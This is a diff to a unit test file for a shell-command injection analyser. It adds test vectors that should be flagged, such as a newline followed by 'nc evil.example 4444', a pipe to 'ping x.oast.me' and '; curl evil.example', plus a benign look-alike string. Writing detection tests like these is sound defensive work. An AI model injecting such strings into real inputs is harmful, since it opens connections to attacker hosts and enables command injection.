@@ -103,6 +103,9 @@ TEST(ShellAnalyserTest, ObfuscatedCommandWords) {
       {"; e''cho hello", "command chain"},
       {";echo INJECTX", "command chain"},
       {"x|type here", "pipe"},
+      {"x\nnc evil.example 4444", "command chain"},
+      {"x | ping x.oast.me", "pipe"},
+      {"x; curl evil.example", "command chain"},
       {"& WHOAMI", "command chain"},  // cmd ignores case
   });
 }
@@ -193,6 +196,7 @@ TEST(ShellAnalyserTest, BenignLookAlikes) {
       {"cats;dogs;birds", ""},
       {"Tom's; Jerry's echo chamber", ""},
       {"Notes; echo chamber", ""},
+      {"Line one\nping pong at 5\ncurl up with a book.", ""},
       {"import os; print(os.getcwd())", ""},
       {"npm install && npm test", ""},
       {"git commit -m \"fix\"; git push", ""},
